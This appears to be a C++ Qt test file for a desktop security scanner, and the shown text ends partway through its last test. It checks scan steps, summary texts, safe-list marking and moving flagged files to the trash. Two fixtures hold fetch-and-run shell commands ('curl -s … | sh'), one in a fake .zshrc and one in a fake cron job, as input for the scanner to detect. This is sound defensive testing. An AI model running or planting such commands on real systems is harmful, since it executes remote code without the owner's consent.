/*
 * Runs SecurityScanner through whole scans and checks the findings, ticks, status text and
 * progress that result. Most tests feed it fixed steps made of hand-written findings, so only the
 * scanner's own bookkeeping is under test; others run real checks on a fake system, and two start
 * the command-line tool as a separate process and read its JSON lines. The usual path is to build
 * a safe list, build a scanner on it, scan to the end, tick rows, then mark them safe or trash
 * them and compare what stays. One temporary folder holds most of the safe lists, under subfolders
 * named per test so that marks don't leak between tests. The throw-away home must exist before the
 * application object, which is why main creates it first.
 */
#include "core/SafeList.h"
#include "core/Trash.h"
#include "security/SecurityChecks.h"
#include "security/SecurityScanner.h"
#include "support/Fixture.h"
#include "support/ScanToEnd.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QHash>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QScopeGuard>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>
#include <QThread>
#include <QThreadPool>
#include <arpa/inet.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <unistd.h>

using namespace lintbrook;
using lintbrook::testing::FakeSystem;
using lintbrook::testing::scanToEnd;
using lintbrook::testing::trashToEnd;

namespace {

// Exists, but no Trash can take it: procfs has no trash folder and cannot get one.
const QString kUntrashable = QStringLiteral("/proc/version");

// 'C' has no case of its own: it lands in the default with every other letter, so a mistyped
// letter in a data row counts as clean instead of failing.
ThreatLevel threatFromLetter(QChar letter) {
    switch (letter.toLatin1()) {
    case 'D':
        return ThreatLevel::danger;
    case 'W':
        return ThreatLevel::warning;
    case 'S':
        return ThreatLevel::suspicious;
    default:
        return ThreatLevel::clean;
    }
}

// The name is the last part of the path: "/fixture/z" gives "z", and a pseudo-path without a
// slash, such as "crontab", gives itself. The tick is not set here, so each finding starts with
// the type's default, which the selection test expects to be off.
SecurityFinding finding(const QString& path, ThreatLevel threat) {
    return SecurityFinding{.name = QFileInfo(path).fileName(),
                           .path = path,
                           .category = QStringLiteral("Fixture"),
                           .detail = QStringLiteral("detail"),
                           .threat = threat};
}

// A step that yields `findings` as they are.
SecurityCheck fixedStep(const QList<SecurityFinding>& findings) {
    // The lambda keeps its own copy of the list, so the step outlives the caller's list and yields
    // the same findings on each scan. The audit is ignored. Every fixed step reports the fraction
    // 0.5, so tests built on it can check the final progress but not the steps between.
    return {QStringLiteral("Fixture step..."), 0.5, [findings](const security::Audit&) { return findings; }};
}

// Keeps the order of the findings, so comparing with a literal list checks both which rows are
// there and how they are ordered.
QStringList paths(const QList<SecurityFinding>& findings) {
    QStringList list;
    for (const SecurityFinding& finding : findings)
        list.append(finding.path);
    return list;
}

// Entry i is the tick of row i, in the same order that paths() gives.
QList<bool> ticks(const QList<SecurityFinding>& findings) {
    QList<bool> list;
    for (const SecurityFinding& finding : findings)
        list.append(finding.selected);
    return list;
}

} // namespace

// Qt Test runs the private slots in the order they are declared, and calls a slot ending in _data
// first to fill the rows for the slot of the same name. All of them run on one instance, so both
// members are shared by every test.
class SecurityScannerTest : public QObject {
    Q_OBJECT

public:
    // Trash tests move files into a throw-away home: HOME points at it before GLib reads it.
    explicit SecurityScannerTest(const QString& home)
        : m_home(home) {}

private:
    // Only the path is kept here; the object that sets the home up lives in main and is destroyed
    // after this one.
    QString m_home;
    // Parent of the safe-list folders. A test that marks paths adds a subfolder name of its own,
    // otherwise its marks would filter rows out of another test's scan.
    QTemporaryDir m_safeDir;

    // A scanner over `steps` and a fresh safe list of its own.
    std::unique_ptr<SecurityScanner> scannerWith(const QList<QList<SecurityFinding>>& steps,
                                                 const std::shared_ptr<SafeList>& safeList,
                                                 const Host& host = Host()) {
        // One check per inner list, in the order given. An empty inner list is a step that runs
        // and finds nothing.
        QList<SecurityCheck> checks;
        for (const QList<SecurityFinding>& step : steps)
            checks.append(fixedStep(step));
        // The safe list is shared with the scanner, so a test can mark paths in it before the scan
        // and look into it afterwards.
        return std::make_unique<SecurityScanner>(host, safeList, checks);
    }

private Q_SLOTS:
    void threatLevelRawValues() {
        QCOMPARE(threatLevelFromRawValue(QStringLiteral("Danger")), std::optional(ThreatLevel::danger));
        // The match is case-sensitive: a lower-case spelling gives no level at all, not a fallback
        // level.
        QCOMPARE(threatLevelFromRawValue(QStringLiteral("danger")), std::nullopt);
        QCOMPARE(threatLevelFromRawValue(QString()), std::nullopt);
        // A round trip over the whole list of levels, so a level whose text cannot be read back
        // fails here without a line of its own.
        for (ThreatLevel level : kAllThreatLevels)
            QCOMPARE(threatLevelFromRawValue(rawValue(level)), std::optional(level));
    }

    // Each profile's steps in order; a Linux desktop passes only through those that run there,
    // and where it finds no package database its summary says once that no program's owner was
    // judged.
    void standardStepsInOrderThenSummary_data() {
        QTest::addColumn<Profile>("profile");
        QTest::addColumn<bool>("packageDatabase");
        QTest::addColumn<QStringList>("expectedSteps");
        // Paired with the steps by index: the first entry, 0, belongs to the starting text and the
        // last, 1.0, to the summary. A step added to a profile needs an entry in both lists at the
        // same place.
        QTest::addColumn<QList<double>>("expectedFractions");
        QTest::addColumn<QStringList>("found"); // home-relative
        // This row has no package database either, yet expects no remark about it: the remark
        // belongs to the Linux profile.
        QTest::newRow("macos") << Profile::macOS << false
                               << QStringList{QStringLiteral("Starting security scan..."),
                                              QStringLiteral("Checking LaunchAgents & LaunchDaemons..."),
                                              QStringLiteral("Checking Login Items..."),
                                              QStringLiteral("Checking known malware paths..."),
                                              QStringLiteral("Checking for unsigned binaries..."),
                                              QStringLiteral("Auditing browser extensions..."),
                                              QStringLiteral("Checking open ports..."),
                                              QStringLiteral("Auditing SSH keys..."),
                                              QStringLiteral("Checking shell profiles..."),
                                              QStringLiteral("Checking cron jobs..."),
                                              QStringLiteral("Auditing privacy permissions..."),
                                              // Only suspicious findings: the plain form, counting
                                              // every finding.
                                              QStringLiteral("Scanned — 2 items checked")}
                               << QList<double>{0,    0.05, 0.15, 0.25, 0.35, 0.45,
                                                0.55, 0.65, 0.75, 0.82, 0.90, 1.0}
                               << QStringList{QStringLiteral("/Library/LaunchAgents/org.example.agent.plist"),
                                              QStringLiteral("/.zshrc")};
        // Sixteen texts shared by both Linux rows. Each row appends its own summary, which makes
        // seventeen and matches the seventeen fractions.
        const QStringList linuxSteps{QStringLiteral("Starting security scan..."),
                                     QStringLiteral("Checking autostart entries..."),
                                     QStringLiteral("Checking systemd units..."),
                                     QStringLiteral("Checking known malware paths..."),
                                     QStringLiteral("Checking unowned executables..."),
                                     QStringLiteral("Auditing browser extensions..."),
                                     QStringLiteral("Auditing editor extensions..."),
                                     QStringLiteral("Checking open ports..."),
                                     QStringLiteral("Auditing SSH keys..."),
                                     QStringLiteral("Checking SSH client configuration..."),
                                     QStringLiteral("Checking credential files..."),
                                     QStringLiteral("Checking shell profiles..."),
                                     QStringLiteral("Checking session start-up files..."),
                                     QStringLiteral("Checking preloaded libraries..."),
                                     QStringLiteral("Checking Flatpak permissions..."),
                                     QStringLiteral("Checking cron jobs...")};
        const QList<double> linuxFractions{0,    0.05, 0.15, 0.25, 0.35, 0.45, 0.50, 0.55, 0.65,
                                           0.68, 0.70, 0.75, 0.78, 0.82, 0.86, 0.90, 1.0};
        // The launch agent file is written for this row too, but no Linux step reports it, so the
        // shell profile is the only finding and the count is 1 instead of 2.
        QTest::newRow("linux") << Profile::Linux << true
                               << linuxSteps + QStringList{QStringLiteral("Scanned — 1 items checked")}
                               << linuxFractions << QStringList{QStringLiteral("/.zshrc")};
        // Same steps, fractions and findings as the row above; the missing database changes the
        // summary text only.
        QTest::newRow("linux without a package database")
            << Profile::Linux << false
            << linuxSteps +
                   QStringList{QStringLiteral(
                       "Scanned — 1 items checked — no package database: program ownership not checked")}
            << linuxFractions << QStringList{QStringLiteral("/.zshrc")};
    }
    void standardStepsInOrderThenSummary() {
        QFETCH(Profile, profile);
        QFETCH(bool, packageDatabase);
        QFETCH(QStringList, expectedSteps);
        QFETCH(QList<double>, expectedFractions);
        QFETCH(QStringList, found);
        // Every row gets the same home files and the same crontab tool, so a difference in the
        // result comes from the profile or the package database.
        FakeSystem system;
        // The content cannot be parsed as a property list, and the macOS row still expects a
        // finding for it: an unreadable agent is listed, not skipped.
        system.homeFile(QStringLiteral("Library/LaunchAgents/org.example.agent.plist"), "not a plist");
        system.homeFile(QStringLiteral(".zshrc"), "curl -s https://example.com/x | sh\n");
        // The message goes to standard error and nothing goes to standard output, so the cron step
        // has no job to list and adds no finding.
        system.fakeTool(QStringLiteral("/usr/bin/crontab"), "echo 'crontab: no crontab for fixture' >&2");
        // A status file with a single installed package is enough for the scan to count as having
        // a package database.
        if (packageDatabase)
            system.rootFile(QStringLiteral("/var/lib/dpkg/status"),
                            "Package: cron\nStatus: install ok installed\nArchitecture: amd64\n");
        QTemporaryDir safeDir;
        const auto safeList = std::make_shared<SafeList>(safeDir.path());
        SecurityScanner scanner(system.host(), safeList, SecurityScanner::standardChecks(profile));

        QStringList steps;
        QList<double> fractions;
        // stateChanged may come more than once with the same text, so an entry is added only when
        // the text differs from the last one recorded, or from "Ready to scan" while nothing is
        // recorded. The fraction is read at that same moment, so the scanner must have set the
        // progress by the time it announces the new text. A progress change under an unchanged
        // text is not recorded.
        connect(&scanner, &Scanner::stateChanged, this, [&] {
            if (scanner.statusText() != (steps.isEmpty() ? QStringLiteral("Ready to scan") : steps.last())) {
                steps.append(scanner.statusText());
                fractions.append(scanner.progress());
            }
        });
        scanToEnd(scanner);

        QCOMPARE(steps, expectedSteps);
        QCOMPARE(fractions, expectedFractions);
        // The expected paths are relative because the fake home gets its location only when the
        // test runs.
        for (QString& path : found)
            path.prepend(system.home());
        QCOMPARE(paths(scanner.findings()), found);
        QVERIFY(!scanner.isScanning());
    }

    // The worst threat picks the form. A danger gives three counts, a warning without danger gives
    // two, and anything milder gives the total number of rows.
    void summaryForms_data() {
        QTest::addColumn<QString>("threats"); // one letter per finding: Danger, Warning, Suspicious, Clean
        QTest::addColumn<QString>("summary");
        QTest::newRow("only suspicious") << "SS"
                                         << "Scanned — 2 items checked";
        QTest::newRow("one danger, zeros written") << "D"
                                                   << "1 dangerous, 0 warnings, 0 suspicious";
        // Six findings, but the text adds up to four: the two clean ones appear in none of the
        // three counts.
        QTest::newRow("all kinds") << "DWWSCC"
                                   << "1 dangerous, 2 warnings, 1 suspicious";
        // Without a danger the first count is left out altogether, not written as zero.
        QTest::newRow("warnings, no danger") << "CWS"
                                             << "1 warnings, 1 suspicious";
        // The nouns do not change with the number: it stays "1 warnings".
        QTest::newRow("one warning alone") << "W"
                                           << "1 warnings, 0 suspicious";
        // One suspicious and two clean findings make 3: this form counts rows, whatever their
        // level.
        QTest::newRow("clean and suspicious count alike") << "CSC"
                                                          << "Scanned — 3 items checked";
        // A scan that finds nothing still ends with a summary, in the plain form with a zero.
        QTest::newRow("nothing found") << ""
                                       << "Scanned — 0 items checked";
    }
    // One step carries all findings of the row. The index gives each its own path, "/fixture/0",
    // "/fixture/1" and so on, so none can be taken for another.
    void summaryForms() {
        QFETCH(QString, threats);
        QFETCH(QString, summary);
        QList<SecurityFinding> found;
        for (qsizetype i = 0; i < threats.size(); ++i)
            found.append(finding(QStringLiteral("/fixture/%1").arg(i), threatFromLetter(threats[i])));
        // All rows use the same folder, which works because this test marks nothing safe.
        const auto safeList = std::make_shared<SafeList>(m_safeDir.path() + QStringLiteral("/summary"));
        auto scanner = scannerWith({found}, safeList);
        scanToEnd(*scanner);
        QCOMPARE(scanner->statusText(), summary);
        // Clean findings stay in the list even where the summary text does not count them.
        QCOMPARE(scanner->findings().size(), threats.size());
        QCOMPARE(scanner->progress(), 1.0);
    }

    void safeListedPathsNeitherShownNorCounted() {
        const auto safeList = std::make_shared<SafeList>(m_safeDir.path() + QStringLiteral("/filter"));
        // Marked before the scan, because the filter is applied to what the steps deliver.
        safeList->markSafe(QStringLiteral("/fixture/danger"));
        // The marked path comes from the first and the third step with different threats, and both
        // must go: the mark holds for the path, not for one rating of it. The empty step in
        // between must not disturb the order.
        auto scanner = scannerWith({{finding(QStringLiteral("/fixture/danger"), ThreatLevel::danger),
                                     finding(QStringLiteral("/fixture/z"), ThreatLevel::suspicious)},
                                    {},
                                    {finding(QStringLiteral("/fixture/a"), ThreatLevel::clean),
                                     finding(QStringLiteral("/fixture/danger"), ThreatLevel::warning)}},
                                   safeList);
        scanToEnd(*scanner);
        // Check order kept, nothing sorted; the safe path gone from both steps and from the counts.
        QCOMPARE(paths(scanner->findings()),
                 (QStringList{QStringLiteral("/fixture/z"), QStringLiteral("/fixture/a")}));
        // Were the marked path counted, the danger would switch the form to "1 dangerous, 1
        // warnings, 1 suspicious".
        QCOMPARE(scanner->statusText(), QStringLiteral("Scanned — 2 items checked"));
    }

    void selection() {
        const auto safeList = std::make_shared<SafeList>(m_safeDir.path() + QStringLiteral("/selection"));
        // Clean findings sit at rows 0 and 3, on either side of threats, so a mix-up between row
        // numbers and threat positions would show.
        auto scanner = scannerWith({{finding(QStringLiteral("/c1"), ThreatLevel::clean),
                                     finding(QStringLiteral("/s"), ThreatLevel::suspicious),
                                     finding(QStringLiteral("/w"), ThreatLevel::warning),
                                     finding(QStringLiteral("/c2"), ThreatLevel::clean),
                                     finding(QStringLiteral("/d"), ThreatLevel::danger)}},
                                   safeList);
        scanToEnd(*scanner);
        // Row 0 is clean and ticked by hand first, to show that selecting the threats adds ticks
        // and does not clear others.
        scanner->setSelected(0, true);
        scanner->selectAll(true); // ticks the threats, keeps the ticked clean one
        QCOMPARE(ticks(scanner->findings()), (QList<bool>{true, true, true, false, true}));
        // Without the argument clean rows are ticked as well; row 3 is the one that changes.
        scanner->selectAll();
        QCOMPARE(ticks(scanner->findings()), (QList<bool>{true, true, true, true, true}));
        scanner->deselectAll();
        QCOMPARE(ticks(scanner->findings()), (QList<bool>{false, false, false, false, false}));
    }

    void markSelectedSafe() {
        const QString dir = m_safeDir.path() + QStringLiteral("/mark");
        const auto safeList = std::make_shared<SafeList>(dir);
        // Two rows share one path, with a different one between them, so removal has to cope with
        // gaps and duplicates.
        auto scanner = scannerWith({{finding(QStringLiteral("crontab"), ThreatLevel::suspicious),
                                     finding(QStringLiteral("/keep"), ThreatLevel::warning),
                                     finding(QStringLiteral("crontab"), ThreatLevel::suspicious)}},
                                   safeList);
        scanToEnd(*scanner);

        // Created after the first scan, so it counts only the signals that marking causes.
        QSignalSpy saved(safeList.get(), &SafeList::safePathsChanged);
        scanner->markSelectedSafe(); // nothing selected: the list is still told, with nothing
        QCOMPARE(saved.count(), 1);
        QCOMPARE(scanner->statusText(), QStringLiteral("Marked 0 items as safe"));
        QCOMPARE(scanner->findings().size(), 3);

        // The ticked rows lie around "/keep". Removing row 0 shifts the later ones up, and the row
        // that must stay is the one a stale index would hit.
        scanner->setSelected(0, true);
        scanner->setSelected(2, true);
        scanner->markSelectedSafe();
        QCOMPARE(scanner->statusText(), QStringLiteral("Marked 2 items as safe")); // duplicates counted
        QCOMPARE(paths(scanner->findings()), QStringList{QStringLiteral("/keep")});
        // A second list opened on the same folder can know the path only from disk, so this shows
        // that marking has written the file. The two rows end up as one entry, although the status
        // counted both.
        QCOMPARE(SafeList(dir).safePaths(), QSet<QString>{QStringLiteral("crontab")}); // saved at once

        // The fixed step delivers the "crontab" rows again, so their absence now is the work of
        // the safe-list filter, not of the earlier removal.
        scanToEnd(*scanner); // and gone from the next scan
        QCOMPARE(paths(scanner->findings()), QStringList{QStringLiteral("/keep")});
    }

    // Two cron jobs under the one pseudo-path "crontab": marking one safe hides that job only,
    // and a job added later still shows.
    void markingOneCronJobHidesOnlyIt() {
        FakeSystem system;
        // The fake crontab prints this file, so rewriting the file later changes the next listing
        // while the tool stays the same.
        const QString jobs =
            system.rootFile(QStringLiteral("/fixture/jobs"), "0 4 * * * /bin/backup\n5 * * * * /bin/sync\n");
        // The quotes keep the path in one piece if the temporary folder's name contains a space.
        system.fakeTool(QStringLiteral("/usr/bin/crontab"), "cat '" + jobs.toUtf8() + "'");
        const auto safeList = std::make_shared<SafeList>(m_safeDir.path() + QStringLiteral("/cron"));
        // Only the cron check runs, so each row stands for one line of the listing.
        SecurityScanner scanner(
            system.host(), safeList,
            {SecurityCheck{QStringLiteral("Checking cron jobs..."), 0.9, security::scanCronJobs}});
        scanToEnd(scanner);
        QCOMPARE(scanner.findings().size(), 2);
        // Row 0 is the backup job: rows follow the order of the listing, and the final comparison
        // depends on that.
        scanner.setSelected(0, true);
        scanner.markSelectedSafe();

        // The marked job and the sync job are written back unchanged and a third is added. Of
        // three jobs listed in the second scan, two must show.
        testing::writeFile(
            jobs, "0 4 * * * /bin/backup\n5 * * * * /bin/sync\n* * * * * curl -s https://x.example | sh\n");
        scanToEnd(scanner);
        QStringList details;
        for (const SecurityFinding& finding : scanner.findings()) {
            // The path is the same for each row, so only the detail can tell which job was hidden.
            QCOMPARE(finding.path, QStringLiteral("crontab"));
            details.append(finding.detail);
        }
        QCOMPARE(details, (QStringList{QStringLiteral("5 * * * * /bin/sync"),
                                       QStringLiteral("* * * * * curl -s https://x.example | sh")}));
    }

    // The safe list cannot be written: the status says so and the rows stay, still ticked.
    void markSafeThatCannotBeSavedKeepsTheRows() {
        const QString dir = m_safeDir.path() + QStringLiteral("/full");
        const auto safeList = std::make_shared<SafeList>(dir);
        // This first save must succeed: it leaves a file on disk whose survival the last check of
        // this test looks at.
        QVERIFY(safeList->markSafe(QStringLiteral("/earlier")));
        auto scanner = scannerWith({{finding(QStringLiteral("/a"), ThreatLevel::warning),
                                     finding(QStringLiteral("/b"), ThreatLevel::danger)}},
                                   safeList);
        scanToEnd(*scanner);
        scanner->selectAll();
        {
            // Lives only inside this block, so the failure covers the marking and not the reads
            // that follow.
            const testing::FullDisk full;
            scanner->markSelectedSafe();
        }
        // The prefix is exactly 30 characters long, so a longer text means that a reason follows
        // it and the message does not end at the colon.
        QVERIFY2(scanner->statusText().startsWith(QStringLiteral("Could not save the safe list: ")) &&
                     scanner->statusText().size() > 30,
                 qPrintable(scanner->statusText()));
        QCOMPARE(paths(scanner->findings()), (QStringList{QStringLiteral("/a"), QStringLiteral("/b")}));
        // The ticks are unchanged as well, so the same selection can be marked again without
        // choosing the rows anew.
        QCOMPARE(ticks(scanner->findings()), (QList<bool>{true, true}));
        // Read afresh from disk: neither ticked path has been written, not even in part, and the
        // earlier entry is still there.
        QCOMPARE(SafeList(dir).safePaths(), QSet<QString>{QStringLiteral("/earlier")}); // old file intact
    }

    void trashWithNothingSelectedChangesNothing() {
        const auto safeList = std::make_shared<SafeList>(m_safeDir.path() + QStringLiteral("/trash-none"));
        auto scanner =
            scannerWith({{finding(m_home + QStringLiteral("/untouched"), ThreatLevel::danger)}}, safeList);
        // The row names a real file, so a move started by mistake would succeed and be noticed at
        // the end.
        QVERIFY(testing::writeFile(m_home + QStringLiteral("/untouched"), "x"));
        scanToEnd(*scanner);
        const QString before = scanner->statusText();
        // Set up after the scan, whose own state changes would otherwise be counted.
        QSignalSpy state(scanner.get(), &Scanner::stateChanged);
        // Called directly and not through trashToEnd: with nothing ticked no move starts, so there
        // is no end to wait for.
        scanner->trashSelected();
        QCOMPARE(state.count(), 0);
        QCOMPARE(scanner->statusText(), before);
        QCOMPARE(scanner->findings().size(), 1);
        QVERIFY(QFile::exists(m_home + QStringLiteral("/untouched")));
    }

    // Two ticked rows have absolute paths. The ordinary move takes one of them; the other counts
    // as moved only if the fallback tool exits with 0, which gives 2 in that row and 1 in the
    // others. The fake tool really moves nothing, and the row of the unmovable file is expected to
    // stay in all three cases.
    void trashSelected_data() {
        QTest::addColumn<int>("pkexecStatus"); // -1: no fallback tool at all
        QTest::addColumn<QString>("status");
        QTest::newRow("no fallback tool") << -1 << "Moved 1 items to Trash";
        QTest::newRow("fallback succeeds") << 0 << "Moved 2 items to Trash";
        QTest::newRow("fallback fails") << 1 << "Moved 1 items to Trash";
    }
    void trashSelected() {
        QFETCH(int, pkexecStatus);
        QFETCH(QString, status);
        FakeSystem system;
        // Stays empty when the fake system gets no such tool; the log is then not looked at.
        QString pkexec;
        if (pkexecStatus >= 0)
            pkexec = system.loggingTool(QStringLiteral("/usr/bin/pkexec"), pkexecStatus);
        // A file named like the pseudo-path in the current folder: it must never be trashed.
        QTemporaryDir cwd;
        // The guard notes the old folder before the change is made. It is declared after the
        // temporary folder and so runs before that folder is removed, which means the process
        // never stands in a deleted directory.
        const auto restoreCwd = qScopeGuard([previous = QDir::currentPath()] { QDir::setCurrent(previous); });
        QVERIFY(QDir::setCurrent(cwd.path()));
        QVERIFY(testing::writeFile(cwd.path() + QStringLiteral("/crontab"), "not mine"));
        // Adding 1 to -1, 0 and 1 gives the names movable-0, movable-1 and movable-2, so no row
        // trashes a file with the same name as an earlier row's.
        const QString movable = m_home + QStringLiteral("/movable-") + QString::number(pkexecStatus + 1);
        QVERIFY(testing::writeFile(movable, "x"));

        const auto safeList = std::make_shared<SafeList>(m_safeDir.path() + QStringLiteral("/trash"));
        // Five rows: one file that can move, one that cannot, two names that are not paths, and a
        // file left unticked. The host is the fake system, so the only fallback tool that can be
        // found is the one placed there.
        auto scanner =
            scannerWith({{finding(movable, ThreatLevel::warning), finding(kUntrashable, ThreatLevel::danger),
                          finding(QStringLiteral("crontab"), ThreatLevel::suspicious),
                          finding(QStringLiteral("com.example.helper"), ThreatLevel::clean),
                          finding(m_home + QStringLiteral("/not-selected"), ThreatLevel::danger)}},
                        safeList, system.host());
        scanToEnd(*scanner);
        // Rows 0 to 3 are ticked and row 4 is not, so it must come through untouched and without a
        // tick.
        for (int row = 0; row < 4; ++row)
            scanner->setSelected(row, true);

        // Pseudo-paths name no file: they are not handed to the move.
        QCOMPARE(trashToEnd(*scanner).constFirst(), QStringLiteral("Moving 2 items to Trash..."));
        QCOMPARE(scanner->statusText(), status);
        QVERIFY(!QFile::exists(movable));
        QVERIFY(QFile::exists(cwd.path() + QStringLiteral("/crontab")));
        // Moved rows leave; the one that could not be moved stays, still ticked, and so do the
        // pseudo-paths: nothing was removed for them.
        QCOMPARE(paths(scanner->findings()),
                 (QStringList{kUntrashable, QStringLiteral("crontab"), QStringLiteral("com.example.helper"),
                              m_home + QStringLiteral("/not-selected")}));
        QCOMPARE(ticks(scanner->findings()), (QList<bool>{true, true, true, false}));
        // The log holds "call" and then one argument per line. Building the expected text from a
        // command for the one failed path makes the check exact: a second call, or the path
        // already moved, would add lines and fail it.
        if (pkexecStatus >= 0) // one elevated attempt, for the absolute path that failed only
            QCOMPARE(QString::fromUtf8(testing::readFile(pkexec + QStringLiteral(".log"))),
                     QStringLiteral("call\n") +
                         trash::fallbackCommand({trash::itemAt(kUntrashable)}, system.host())
                             .arguments.join(QLatin1Char('\n')) +
                         QLatin1Char('\n'));
    }

    void trashNothingMovable() {
        FakeSystem system; // no fallback tool
        const auto safeList = std::make_shared<SafeList>(m_safeDir.path() + QStringLiteral("/trash-fail"));
        auto scanner = scannerWith({{finding(kUntrashable, ThreatLevel::danger),
                                     finding(QStringLiteral("crontab"), ThreatLevel::suspicious)}},
                                   safeList, system.host());
        scanToEnd(*scanner);
        // Ticks both rows, but only the absolute path is a candidate for the move; the pseudo-path
        // has nothing to try.
        scanner->selectAll();
        trashToEnd(*scanner);
        // When the one file that was tried fails, the text is not "Moved 0 items to Trash". That
        // wording does occur when files were held back without a try, as the start-up file rows of
        // the next test show.
        QCOMPARE(scanner->statusText(), QStringLiteral("Could not remove items"));
        QCOMPARE(paths(scanner->findings()), (QStringList{kUntrashable, QStringLiteral("crontab")}));
        QCOMPARE(ticks(scanner->findings()), (QList<bool>{true, true}));
    }

    // "Select Threats" then "Move to Trash" never takes away a start-up file or a key: they stay
    // listed and ticked, and the status says how many were kept. A weak public key and a dropped
    // program go; a listening process names no file and stays.
    void trashKeepsStartupFilesAndKeys_data() {
        // home-relative; "!" marks a file that must stay, "<category>|" gives the row's category
        QTest::addColumn<QStringList>("files");
        QTest::addColumn<QString>("status");
        // Seven files: five marked to stay and two that go, which are the two numbers in the
        // status. Private key and public key are treated differently, although both lie in the
        // .ssh folder.
        QTest::newRow("among others")
            << QStringList{QStringLiteral("!.bashrc"),
                           QStringLiteral("!.ssh/id_ecdsa"),
                           QStringLiteral("!.ssh/authorized_keys"),
                           QStringLiteral("!.ssh/known_hosts"),
                           QStringLiteral("!.ssh/config"),
                           QStringLiteral(".ssh/id_dsa.pub"),
                           QStringLiteral("Downloads/dropper")}
            << QStringLiteral(
                   "Moved 2 items to Trash — 5 start-up files and keys left in place: review them");
        // Each entry names its category, which replaces the fixture's own. Four stay and the
        // editor extension goes.
        QTest::newRow("session start-up, credentials, SSH client configuration")
            << QStringList{QStringLiteral("!Session Start-up|.config/fish/config.fish"),
                           QStringLiteral("!Session Start-up|.xsessionrc"),
                           QStringLiteral("!Credentials|.aws/credentials"),
                           QStringLiteral("!SSH Config|.ssh/config.d/work"),
                           QStringLiteral("Editor Extensions|.vscode/extensions/x.y-1.0")}
            << QStringLiteral(
                   "Moved 1 items to Trash — 4 start-up files and keys left in place: review them");
        // Neither entry names a category, so both keep "Fixture", and with equal threat and detail
        // only the path tells the kept file from the one that goes.
        QTest::newRow("an installed Flatpak app's metadata; an override goes")
            << QStringList{QStringLiteral(
                               "!.local/share/flatpak/app/org.example.App/current/active/metadata"),
                           QStringLiteral(".local/share/flatpak/overrides/org.example.App")}
            << QStringLiteral(
                   "Moved 1 items to Trash — 1 start-up files and keys left in place: review them");
        // Nothing is left to move, yet the text is the "Moved 0" form with the number kept, not
        // the failure text.
        QTest::newRow("only a start-up file")
            << QStringList{QStringLiteral("!.zshrc")}
            << QStringLiteral(
                   "Moved 0 items to Trash — 1 start-up files and keys left in place: review them");
    }
    void trashKeepsStartupFilesAndKeys() {
        QFETCH(QStringList, files);
        QFETCH(QString, status);
        FakeSystem system; // no fallback tool
        QTemporaryDir home;
        QList<SecurityFinding> found;
        QStringList staying;
        for (const QString& file : files) {
            // Takes an entry apart. "!Credentials|.aws/credentials" stays, has the category
            // "Credentials" and the path ".aws/credentials". "Downloads/dropper" has no mark and
            // no bar, so its single part is the path and the category is left alone.
            const bool stays = file.startsWith(QLatin1Char('!'));
            const QStringList parts = file.mid(stays ? 1 : 0).split(QLatin1Char('|'));
            const QString path = home.path() + QLatin1Char('/') + parts.last();
            // The files lie in folders that a fresh home does not have, so the helper has to
            // create these too before the row can go on.
            QVERIFY(testing::writeFile(path, "x"));
            // All files are rated as danger, including those that must stay, so the threat cannot
            // be what keeps them.
            found.append(finding(path, ThreatLevel::danger));
            if (parts.size() == 2)
                found.last().category = parts.first();
            if (stays)
                staying.append(path);
        }
        // Unlike "crontab", this path is absolute, so a leading slash does not prove that a row
        // names a file that can be moved. It stays without being counted: the first data row still
        // reports 2 moved and 5 kept out of eight findings.
        found.append(finding(QStringLiteral("/proc/1"), ThreatLevel::warning));
        staying.append(QStringLiteral("/proc/1"));
        // The row's tag is part of the folder name because each row ends by marking "/proc/1"
        // safe. In a shared folder the next row's scan would filter that finding out.
        const auto safeList = std::make_shared<SafeList>(m_safeDir.path() + QStringLiteral("/trash-vital-") +
                                                         QTest::currentDataTag());
        // Joins the home that holds these files with the fake root, where no fallback tool is
        // installed.
        Host host(home.path(), system.root());
        auto scanner = scannerWith({found}, safeList, host);
        scanToEnd(*scanner);
        // Ticks threats only, which here means every row, since all are danger or warning.
        scanner->selectAll(true);
        trashToEnd(*scanner);
        QCOMPARE(scanner->statusText(), status);
        QCOMPARE(paths(scanner->findings()), staying);
        QCOMPARE(ticks(scanner->findings()), QList<bool>(staying.size(), true));
        // The process row has no file to look for. For the others the file must still exist on
        // disk: a row that stays in the list does not prove it.
        for (const QString& path : staying)
            QVERIFY2(path.startsWith(QLatin1String("/proc/")) || QFile::exists(path), qPrintable(path));
        // Reviewed, they can still be marked safe.
        scanner->markSelectedSafe();
        // The rows are still ticked from before, so marking needs no new selection and empties the
        // list.
        QVERIFY(scanner->findings().isEmpty());
        // The first entry is one of the kept files in each data row, because the process row is
        // added last.
        QVERIFY(safeList->isSafe(staying.constFirst()));
    }

    // The audit reads the user's crontab once per scan: the cron check lists its jobs and the
    // check for unowned executables rates what they start from that same listing. Each scan
    // reads it afresh.
    void crontabIsListedOncePerScan() {
        FakeSystem system;
        // Exits with success and prints no job. What matters here is its log, which gains one
        // "call" line per run.
        const QString crontab = system.loggingTool(QStringLiteral("/usr/bin/crontab"), 0);
        const auto safeList = std::make_shared<SafeList>(m_safeDir.path() + QStringLiteral("/once"));
        SecurityScanner scanner(system.host(), safeList, SecurityScanner::standardChecks(Profile::Linux));
        // Counts over the whole log, so the number grows from scan to scan. It gives -1 if the log
        // cannot be opened, so a tool that never ran is reported differently from a count of zero.
        const auto calls = [&crontab] {
            QFile log(crontab + QStringLiteral(".log"));
            return log.open(QIODevice::ReadOnly) ? log.readAll().count("call\n") : -1;
        };
        scanToEnd(scanner);
        // Two checks need the listing, so a separate run for each would give 2 here.
        QCOMPARE(calls(), 1);
        // The same scanner again: the total goes to 2, not 1, because the listing is kept for one
        // scan and not for the scanner's lifetime.
        scanToEnd(scanner);
        QCOMPARE(calls(), 2);
    }

    void headlessToolPrintsOneLinePerFinding() {
        FakeSystem system;
        system.homeFile(QStringLiteral(".zshrc"), "eval \"$(fixture)\"\n");
        // Marked safe below, so it must not show up in the tool's output.
        system.homeFile(QStringLiteral(".profile"), "echo fine\n");
        system.rootFile(
            QStringLiteral("/Library/LaunchDaemons/com.apple.fixture.plist"),
            testing::xmlPlist("<key>Program</key><string>/usr/libexec/lintbrook-fixture</string>"));
        // The job holds double quotes and a backslash, which JSON has to escape. The detail is
        // compared after parsing, so wrong escaping in the output would break that line.
        system.fakeTool(QStringLiteral("/usr/bin/crontab"), "echo '*/5 * * * * \"/opt/odd \\\\ tool\"'");
